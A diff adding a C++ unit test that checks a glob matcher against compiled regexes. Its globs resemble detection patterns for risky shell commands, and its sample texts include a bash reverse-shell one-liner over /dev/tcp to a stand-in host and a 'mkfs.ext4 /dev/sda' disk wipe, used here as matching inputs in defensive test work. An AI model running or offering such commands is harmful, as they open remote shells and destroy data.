@@ -5,6 +5,10 @@
 #include <string>
 #include <vector>
 
+#include "kestrove_core/paths/components.hpp"
+#include "kestrove_core/paths/glob.hpp"
+#include "kestrove_core/regex/regex.hpp"
+#include "kestrove_core/text/utf8.hpp"
 #include "paths/test_tree.hpp"
 
 namespace kestrove_core::engine::matcher {
@@ -120,6 +124,53 @@ TEST_F(Matcher, ErrorsAndValidation) {
   ASSERT_TRUE(nested.has_value());
   EXPECT_EQ(nested->rfind("invalid matcher glob `[z`: ", 0), 0u);
   EXPECT_TRUE(validate_globs(parse_match("{paths: ['~nosuchuser_kestrove/x']}"), ctx_).has_value());
+}
+
+// Globs with only `*` are matched without a regex where that cannot change the answer; every
+// pair here must agree with the glob's compiled regex, lines breaks and non-ASCII text included.
+TEST(GlobMatches, AgreesWithTheCompiledGlob) {
+  const std::vector<std::string> globs = {
+      "*eval*base64*", "mkfs*", "*/dev/tcp/*", "*bash -i*>*",  "*$(curl *)*", "a*b",
+      "ab*ba",         "*",     "*x",          "*a*a*",        "git",         "**",
+      "a**b",          "*?*",   "*.sh",        "caf\xC3\xA9*", "*{a,b}*",     "*\\**"};
+  const std::vector<std::string> texts = {"",
+                                          "eval x base64",
+                                          "evalbase64",
+                                          "base64 eval",
+                                          "mkfs.ext4 /dev/sda",
+                                          "xmkfs",
+                                          "cat </dev/tcp/host/80",
+                                          "bash -i >& /dev/tcp/h/1 0>&1",
+                                          "echo $(curl x)",
+                                          "ab",
+                                          "aba",
+                                          "abba",
+                                          "abxba",
+                                          "aXa",
+                                          "git",
+                                          "a/b",
+                                          "eval\nbase64",
+                                          "a\nb",
+                                          "a\rb",
+                                          "run.sh\n",
+                                          "caf\xC3\xA9 au lait",
+                                          "x\x85",
+                                          std::string("a\0b", 3),
+                                          "*x*"};
+  for (const std::string& glob : globs) {
+    auto source =
+        paths::glob::translate(glob, {.literal_separator = false, .case_insensitive = false});
+    ASSERT_TRUE(source.has_value()) << glob;
+    auto re = regex::Regex::compile(*source);
+    ASSERT_TRUE(re.has_value()) << glob;
+    for (const std::string& t : texts) {
+      auto want = re->full_match(text::is_utf8(t) ? t : paths::display(t));
+      ASSERT_TRUE(want.has_value()) << glob;
+      auto got = glob_matches(glob, t);
+      ASSERT_TRUE(got.has_value()) << glob << " on " << t << ": " << got.error();
+      EXPECT_EQ(*got, *want) << "glob `" << glob << "` on `" << t << "`";
+    }
+  }
 }
 
 }  // namespace
